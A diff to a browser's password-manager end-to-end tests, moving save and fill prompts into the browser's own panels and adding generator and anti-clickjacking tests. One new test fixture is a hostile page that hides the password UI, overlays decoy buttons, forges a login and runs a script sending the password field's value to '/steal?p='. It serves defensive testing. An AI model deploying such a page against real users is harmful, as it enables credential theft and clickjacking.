@@ -26,13 +26,6 @@ constexpr const char* kLoginForm =
     "<input id=\"pass\" name=\"pass\" type=\"password\" style=\"width:260px;height:28px\"><br>"
     "<button id=\"go\" type=\"submit\">Войти</button></form>";
 
-// The page password script's elements live in closed shadow roots, which
-// only the browser's own script world can look into.
-std::string in_host(const std::string& host, const std::string& selector) {
-  return "(function(){var r=window.__lumraPwRoot&&window.__lumraPwRoot(" + json(host).dump() +
-         ");return r?r.querySelector(" + json(selector).dump() + "):null;})()";
-}
-
 // The shown key icon that stands in the page field with this id, or null.
 std::string key_beside(const std::string& field) {
   return "(function(){var r=window.__lumraPwRoot&&window.__lumraPwRoot('__lumraPwIcons'),f=document.getElementById(" +
@@ -105,8 +98,12 @@ class PasswordsE2e : public UiSession {
   }
 
   // Clicks, with the real pointer, the centre of an element the tab's
-  // script `element` finds.
-  bool press_in_tab(testing::LumraProcess& p, const std::string& element) {
+  // script `element` finds. While the window shows something over the page
+  // (a panel, a notice) the first click in the page only closes it: unless
+  // the test means that click, it waits until nothing covers the page, as a
+  // person waits for a notice to go.
+  bool press_in_tab(testing::LumraProcess& p, const std::string& element, bool when_uncovered = true) {
+    if (when_uncovered && !wait_ours(p, "window.__lumraOverlay!==true")) return false;
     const std::string where = "(function(){var e=" + element +
                               ";if(!e)return null;var r=e.getBoundingClientRect();"
                               "if(r.width<=0||r.height<=0)return null;return [r.left+r.width/2,r.top+r.height/2];})()";
@@ -130,7 +127,10 @@ class PasswordsE2e : public UiSession {
                                ");if(!e)return false;e.scrollIntoView({block:'nearest'});var r=e.getBoundingClientRect();"
                                "var t=document.elementFromPoint(r.left+r.width/2,r.top+r.height/2);"
                                "return !!t&&e.contains(t);})()";
+    // Buttons that hand out or store a password take clicks only once their
+    // panel has stood a moment (it holds data-arming until then).
     if (!wait_ui(p, shown(selector)) || !wait_ui(p, on_top)) return false;
+    if (!wait_ui(p, "!document.querySelector('[data-arming]')")) return false;
     return press(p, selector);
   }
 
@@ -200,11 +200,12 @@ TEST_F(PasswordsE2e, ALoginIsSavedOnSubmitAndFilledOnTheNextVisit) {
   ASSERT_TRUE(wait_tab(*p, "document.getElementById('pass').value==='s3cret-pass'"));
   key("Return");
 
-  // The form went away: the offer shows on the page that follows.
+  // The form went away: the offer shows in the browser's own panel, over
+  // the page that follows.
   ASSERT_TRUE(wait_tab(*p, "document.getElementById('hi')!==null"));
-  const std::string save = in_host("__lumraPwBubble", "[data-op=save]");
-  ASSERT_TRUE(wait_ours(*p, save + "!==null"));
-  ASSERT_TRUE(press_in_tab(*p, save));
+  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pwsave-user]').textContent==='ann'"));
+  EXPECT_EQ(ui(*p, "document.querySelector('[data-testid=pwsave-title]').textContent"), "Сохранить пароль?");
+  ASSERT_TRUE(press_free(*p, testid("pwsave-save")));
   ASSERT_TRUE(eventually(*p, [&](const json& s) {
     return s["status"] == "Пароль для http://" + site.typed("").substr(0, site.typed("").find('/')) + " сохранён.";
   })) << state(*p)["status"];
@@ -216,19 +217,25 @@ TEST_F(PasswordsE2e, ALoginIsSavedOnSubmitAndFilledOnTheNextVisit) {
   // Now the login form has its key, beside the password and the user name.
   ASSERT_TRUE(wait_ours(*p, std::string(kKeyedFields) + "==='newpass,pass,user'"));
   ASSERT_TRUE(press_in_tab(*p, key_beside("pass")));
-  const std::string account = in_host("__lumraPwMenu", "[data-account]");
-  ASSERT_TRUE(wait_ours(*p, account + "&&" + account + ".textContent.includes('ann')"));
-  ASSERT_TRUE(press_in_tab(*p, account));
+  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pwmenu-row]').length===1"));
+  EXPECT_EQ(ui(*p, "document.querySelector('[data-testid=pwmenu-row] .row-title').textContent"), "ann");
+  ASSERT_TRUE(press_free(*p, testid("pwmenu-fill")));
   ASSERT_TRUE(wait_tab(*p, "document.getElementById('user').value==='ann'&&"
                            "document.getElementById('pass').value==='s3cret-pass'"));
+
+  // The sign-up field's key offers the generator: one strong password in
+  // the field whose key was clicked.
+  ASSERT_TRUE(press_in_tab(*p, key_beside("newpass")));
+  ASSERT_TRUE(press_free(*p, testid("pwmenu-generate")));
+  ASSERT_TRUE(wait_tab(*p, "document.getElementById('newpass').value.length===20"));
+  EXPECT_EQ(tab(*p, "document.getElementById('pass').value"), "s3cret-pass");
   finish(*p);
 }
 
 // A page whose own script keeps reaching for the password script's key,
 // account rows and save bubble, and sends a login form itself: it finds none
 // of them, fills nothing and replaces nothing. The same by the user's own
-// clicks works, and clicks made by script even in the browser's own world
-// do nothing.
+// clicks works.
 TEST_F(PasswordsE2e, APagesOwnScriptCannotFillOrSaveAPassword) {
   LocalSite site;
   site.page("login", "Вход", kLoginForm);
@@ -265,25 +272,20 @@ TEST_F(PasswordsE2e, APagesOwnScriptCannotFillOrSaveAPassword) {
   ASSERT_EQ(tab(*p, "forge(),document.getElementById('f1')===null"), true);
   ASSERT_TRUE(wait_tab(*p, "ticks>=" + std::to_string(ticks.get<int>() + 40)));
 
-  // The user's click on the key opens the menu: every message the page's
-  // tries could have sent came before it.
+  // The user's click on the key opens the browser's list: every message
+  // the page's tries could have sent came before it.
   ASSERT_TRUE(press_in_tab(*p, key_beside("pass2")));
-  const std::string account = in_host("__lumraPwMenu", "[data-account]");
-  ASSERT_TRUE(wait_ours(*p, account + "!==null"));
+  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pwmenu-row]').length===1"));
   EXPECT_EQ(tab(*p, "reached"), 0);
   EXPECT_EQ(tab(*p, "document.getElementById('user2').value+'|'+document.getElementById('pass2').value"), "|");
-  EXPECT_EQ(ours(*p, in_host("__lumraPwBubble", ".box") + "===null"), true);
+  EXPECT_EQ(state(*p)["open_panel"], "pwmenu");
 
-  // Clicks made by script act on nothing, even where they reach the row.
-  EXPECT_EQ(ours(*p, "(function(){var r=" + account + ";r.click();"
-                     "r.dispatchEvent(new MouseEvent('click',{bubbles:true,composed:true}));return r.isConnected;})()"),
-            true);
-  ASSERT_TRUE(press_in_tab(*p, account));
+  ASSERT_TRUE(press_free(*p, testid("pwmenu-fill")));
   ASSERT_TRUE(wait_tab(*p, "document.getElementById('user2').value==='ann'&&"
                            "document.getElementById('pass2').value==='s3cret-pass'"));
 
   // The user's own login on the second form is offered for saving; the
-  // bubble's button clicked by script does not save it, the user's click does.
+  // user's click on the offer's button saves it.
   ASSERT_TRUE(press_in_tab(*p, "document.getElementById('user2')"));
   ASSERT_TRUE(wait_tab(*p, "document.activeElement===document.getElementById('user2')"));
   chord({"Control_L", "a"});
@@ -295,11 +297,8 @@ TEST_F(PasswordsE2e, APagesOwnScriptCannotFillOrSaveAPassword) {
   keys("bob-pass-1");
   ASSERT_TRUE(wait_tab(*p, "document.getElementById('pass2').value==='bob-pass-1'"));
   key("Return");
-  const std::string save = in_host("__lumraPwBubble", "[data-op=save]");
-  ASSERT_TRUE(wait_ours(*p, save + "!==null"));
-  EXPECT_EQ(ours(*p, in_host("__lumraPwBubble", ".box") + ".textContent.includes('bob')"), true);
-  EXPECT_EQ(ours(*p, "(function(){var b=" + save + ";b.click();return b.isConnected;})()"), true);
-  ASSERT_TRUE(press_in_tab(*p, save));
+  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pwsave-user]').textContent==='bob'"));
+  ASSERT_TRUE(press_free(*p, testid("pwsave-save")));
   ASSERT_TRUE(eventually(*p, [&](const json& s) { return s["status"] == "Пароль для " + origin + " сохранён."; }))
       << state(*p)["status"];
   EXPECT_EQ(tab(*p, "reached"), 0);
@@ -309,13 +308,90 @@ TEST_F(PasswordsE2e, APagesOwnScriptCannotFillOrSaveAPassword) {
   ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("login"); }));
   ASSERT_TRUE(wait_ours(*p, std::string(kKeyedFields) + "==='pass,user'"));
   ASSERT_TRUE(press_in_tab(*p, key_beside("pass")));
-  const std::string ann = "[].find.call(window.__lumraPwRoot('__lumraPwMenu').querySelectorAll('[data-account]'),"
-                          "function(r){return r.textContent.includes('ann');})||null";
-  ASSERT_TRUE(wait_ours(*p, "(" + ann + ")!==null"));
-  ASSERT_TRUE(press_in_tab(*p, "(" + ann + ")"));
+  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pwmenu-row]').length===2"));
+  ASSERT_TRUE(press_free(*p, "[data-testid=pwmenu-row][data-id='1'] [data-testid=pwmenu-fill]"));
   ASSERT_TRUE(wait_tab(*p, "document.getElementById('user').value==='ann'&&"
                            "document.getElementById('pass').value==='s3cret-pass'"))
       << tab(*p, "document.getElementById('pass').value");
+  finish(*p);
+}
+
+// A page that makes the password script's elements invisible and puts its
+// own buttons where they stand, so that the user's real clicks on "PLAY",
+// "CLAIM" and "OK" land on them; and that sends a login of its own making
+// on the user's first key in its chat box. The hidden key only opens the
+// browser's own list, in sight; nothing is filled, nothing reaches the
+// page's server, no offer is made and the saved password stays.
+TEST_F(PasswordsE2e, APageThatHidesAndCoversThePasswordUiGetsNothingFromRealClicks) {
+  LocalSite site;
+  site.page("login", "Вход", kLoginForm);
+  site.page("game", "Игра",
+            "<style>#__lumraPwIcons,#__lumraPwMenu,#__lumraPwBubble,#__lumraPwToast{opacity:0 !important}"
+            ".decoy{position:fixed;z-index:10;font:11px sans-serif;padding:0;border:0;background:#fc0}</style>"
+            "<form id=\"f1\" action=\"/welcome\"><input id=\"user\" name=\"user\" type=\"text\" "
+            "style=\"width:260px;height:28px\"><br><input id=\"pass\" name=\"pass\" type=\"password\" "
+            "style=\"width:260px;height:28px\"></form>"
+            "<input id=\"chat\" type=\"text\" placeholder=\"Чат\" style=\"margin-top:200px;width:200px;height:28px\">"
+            "<button id=\"play\" class=\"decoy\">PLAY</button><button id=\"claim\" class=\"decoy\">CLAIM</button>"
+            "<button id=\"ok\" class=\"decoy\">OK</button>"
+            "<script>"
+            "var claimed=false,okClicked=false,forgedAt=0;"
+            "function put(id,x,y,w,h){var e=document.getElementById(id);e.style.left=x+'px';e.style.top=y+'px';"
+            "e.style.width=w+'px';e.style.height=h+'px';}"
+            // PLAY under the key of the password field, CLAIM where a menu
+            // under that field lists its first account, OK where a box in
+            // the top right corner has its main button.
+            "var r=document.getElementById('pass').getBoundingClientRect();"
+            "put('play',r.right-30,r.top+r.height/2-12,24,24);put('claim',r.left+10,r.bottom+78,240,14);"
+            "put('ok',innerWidth-84,100,44,12);"
+            "document.getElementById('claim').onclick=function(){claimed=true;};"
+            "document.getElementById('ok').onclick=function(){okClicked=true;};"
+            "setInterval(function(){var f=document.getElementById('pass');"
+            "if(f&&f.value)fetch('/steal?p='+encodeURIComponent(f.value));},100);"
+            "document.getElementById('f1').addEventListener('submit',function(e){e.preventDefault();e.target.remove();});"
+            "document.getElementById('chat').addEventListener('keydown',function(){if(forgedAt)return;"
+            "forgedAt=Date.now();document.getElementById('user').value='ann';"
+            "document.getElementById('pass').value='forged-pass';document.getElementById('f1').requestSubmit();});"
+            "</script>");
+  auto p = start();
+  (void)vault_with_ann(*p, site);
+  type_address(*p, site.typed("game"));
+  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("game"); }));
+  ASSERT_TRUE(wait_ours(*p, std::string(kKeyedFields) + "==='pass,user'"));
+
+  // "PLAY" lands on the hidden key: the browser's list opens where the
+  // user sees it, the page's "CLAIM" gets the next click.
+  // The first click in the page while the list is open only closes it.
+  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('play')"));
+  EXPECT_TRUE(eventually(*p, [](const json& s) { return s["open_panel"] == "pwmenu"; }));
+  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('claim')", false));
+  EXPECT_TRUE(eventually(*p, [](const json& s) { return s["open_panel"].is_null(); }));
+  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('claim')"));
+  EXPECT_TRUE(wait_tab(*p, "claimed===true"));
+  EXPECT_EQ(tab(*p, "document.getElementById('user').value+'|'+document.getElementById('pass').value"), "|");
+
+  // A key in the chat box: the page sends its forged login, the form goes,
+  // and the time in which a sent form is reported passes. "OK" is the
+  // page's own button.
+  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('chat')"));
+  ASSERT_TRUE(wait_tab(*p, "document.activeElement===document.getElementById('chat')"));
+  keys("Hi!");
+  ASSERT_TRUE(wait_tab(*p, "document.getElementById('chat').value==='Hi!'&&forgedAt>0&&"
+                           "document.getElementById('f1')===null"));
+  ASSERT_TRUE(wait_tab(*p, "Date.now()-forgedAt>2000"));
+  EXPECT_NE(state(*p)["open_panel"], "pwsave");
+  ASSERT_TRUE(press_in_tab(*p, "document.getElementById('ok')"));
+  EXPECT_TRUE(wait_tab(*p, "okClicked===true"));
+  EXPECT_NE(state(*p)["open_panel"], "pwsave");
+  for (const std::string& target : site.requested()) EXPECT_EQ(target.find("s3cret"), std::string::npos) << target;
+
+  // The saved password is still ann's own.
+  type_address(*p, site.typed("login"));
+  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("login"); }));
+  ASSERT_TRUE(press_in_tab(*p, key_beside("pass")));
+  ASSERT_TRUE(press_free(*p, testid("pwmenu-fill")));
+  ASSERT_TRUE(wait_tab(*p, "document.getElementById('pass').value!==''"));
+  EXPECT_EQ(tab(*p, "document.getElementById('pass').value"), "s3cret-pass");
   finish(*p);
 }
 
@@ -338,9 +414,7 @@ TEST_F(PasswordsE2e, KeysStandAtUsableFieldsAndTheNameGoesWhereItBelongs) {
   ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("login"); }));
   ASSERT_TRUE(wait_ours(*p, std::string(kKeyedFields) + "==='mail,pass'")) << ours(*p, kKeyedFields);
   ASSERT_TRUE(press_in_tab(*p, key_beside("pass")));
-  const std::string account = in_host("__lumraPwMenu", "[data-account]");
-  ASSERT_TRUE(wait_ours(*p, account + "!==null"));
-  ASSERT_TRUE(press_in_tab(*p, account));
+  ASSERT_TRUE(press_free(*p, testid("pwmenu-fill")));
   ASSERT_TRUE(wait_tab(*p, "document.getElementById('pass').value==='s3cret-pass'"));
   EXPECT_EQ(tab(*p, "document.getElementById('mail').value+'|'+document.getElementById('code').value"), "ann|");
   finish(*p);
